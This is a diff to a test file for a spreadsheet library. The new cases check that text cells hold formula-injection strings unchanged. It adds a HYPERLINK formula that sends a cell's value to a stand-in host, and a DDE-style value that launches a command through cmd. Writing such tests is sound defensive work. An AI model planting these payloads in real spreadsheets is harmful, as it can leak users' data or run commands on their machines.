@@ -207,6 +207,9 @@ describe('the workbook', () => {
     ['what looks like the spreadsheet escape', 'part _x0041_ and _X0041_ and _x004_'],
     ['characters past Latin-1', '₹1500 📱 Ā'],
     ['a non-character', 'end\uffff'],
+    // A text cell is never evaluated, so it needs no apostrophe to stay inert.
+    ['a formula', '=HYPERLINK("http://x.example/?"&A1,"Click me")'],
+    ['a signed text', '-2+3+cmd|" /C calc"!A0'],
   ])('a text with %s reads back unchanged', async (_case, text) => {
     const workbook = readWorkbook(await xlsxBytes([{ note: text }], DEFLATE));
     expect(texts(workbook)).toEqual([['note'], [text]]);
